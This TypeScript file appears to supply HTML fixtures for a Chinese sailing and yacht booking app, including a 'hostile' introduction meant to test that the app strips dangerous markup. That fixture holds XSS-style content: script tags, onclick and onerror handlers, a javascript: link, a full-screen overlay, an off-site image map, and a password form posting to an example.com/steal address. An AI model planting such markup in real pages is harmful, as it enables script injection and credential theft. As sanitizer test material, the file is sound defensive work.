import type { Category } from './types.js';
import { img } from './util.js';

const KIND_TEXT: Record<Category, string> = {
  0: '由持证船长带队，亲手升帆、掌舵，感受海风推动帆船的乐趣。',
  1: '豪华游艇全程包船，配备专业船员与海上娱乐设施，适合家庭与团建。',
  2: '在游艇上过夜，看海上日落与星空，第二天清晨迎接日出早餐。',
};

export function introductionHtml(proId: number, city: string, status: Category): string {
  return [
    '<h3>项目亮点</h3>',
    `<p>${city}出发，${KIND_TEXT[status]}</p>`,
    '<ul><li>船上提供饮用水与水果</li><li>赠送航海纪念照片</li><li>可加购海钓套餐</li></ul>',
    `<p><img src="${img(`intro-${proId}`)}" alt="航线图"></p>`,
    '<p>更多问题请咨询 <a href="https://example.com/faq">常见问题</a>。</p>',
  ].join('');
}

export function bookingNoticeHtml(): string {
  return [
    '<h3>预订须知</h3>',
    '<p>1. 请于出发前 30 分钟到达码头签到，逾时视为自动放弃。</p>',
    '<p>2. 遇恶劣天气由船长决定是否出航，取消的行程全额退款。</p>',
    '<p>3. 儿童须由成人陪同，全程穿着救生衣。</p>',
  ].join('');
}

/** Escaped the way some records come from the back office: "& lt;" with a blank. */
export function escapedNoticeHtml(): string {
  return '& lt;h3& gt;预订须知& lt;/h3& gt;& lt;p& gt;出发前 24 小时可免费取消。& lt;/p& gt;&lt;b&gt;此句保留原样&lt;/b&gt;';
}

/** A hostile introduction: the app must strip scripts and event handlers before showing it. */
export function hostileHtml(): string {
  return [
    '<h3>夜游深圳湾</h3>',
    '<script>window.__hostile = "script ran"; alert("xss")</script>',
    '<p onclick="window.__hostile = \'onclick ran\'">点我查看航线</p>',
    '<img src="/img/missing/x.png" onerror="window.__hostile = \'onerror ran\'">',
    '<a href="javascript:window.__hostile=\'link ran\'">javascript 链接</a>',
    '<iframe src="https://example.com"></iframe>',
    // An image map: a tap on the picture follows its area's address.
    '<p><img src="/img/hostile-map.png" alt="航线图" width="300" height="120" usemap="#hostile-map">',
    '<map name="hostile-map"><area shape="rect" coords="0,0,300,120" href="https://example.com/" target="_top" alt="去别的网站"></map></p>',
    // A box that would cover the whole screen above the page's own bars.
    '<div class="hostile-cover" style="position:fixed;inset:0;z-index:2147483647;background:#c00">盖住整页</div>',
    '<form action="https://example.com/steal"><input name="pwd"></form>',
    '<video src="https://example.com/v.mp4" autoplay></video><audio src="https://example.com/a.mp3" autoplay></audio>',
    '<p>正常的段落文字应当照常显示。</p>',
  ].join('');
}
